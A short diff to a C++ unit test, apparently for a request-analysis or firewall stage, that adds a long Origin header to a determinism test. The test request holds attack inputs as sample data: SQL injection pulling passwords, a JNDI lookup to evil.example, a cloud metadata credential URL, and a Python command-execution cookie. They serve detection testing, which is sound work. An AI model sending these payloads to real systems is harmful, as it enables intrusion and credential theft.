@@ -339,6 +339,8 @@ TEST(SemanticStage, VerdictIsDeterministic) {
                   R"("sql":"1' UNION SELECT password FROM users--","tpl":"${jndi:ldap://evil.example/x}"})",
                   "application/json");
   req.Headers["Referer"] = {"http://169.254.169.254/latest/meta-data/iam"};
+  // Long enough that the parts and the analyzers run on the pool.
+  req.Headers["Origin"] = {"https://" + std::string(1200, 'o') + ".example"};
   req.Headers["Cookie"] = {"session=__import__('os').system('id')"};
   PrecomputeSemanticConfig(h.config);
   auto first = Analyze({}, req, h.config);
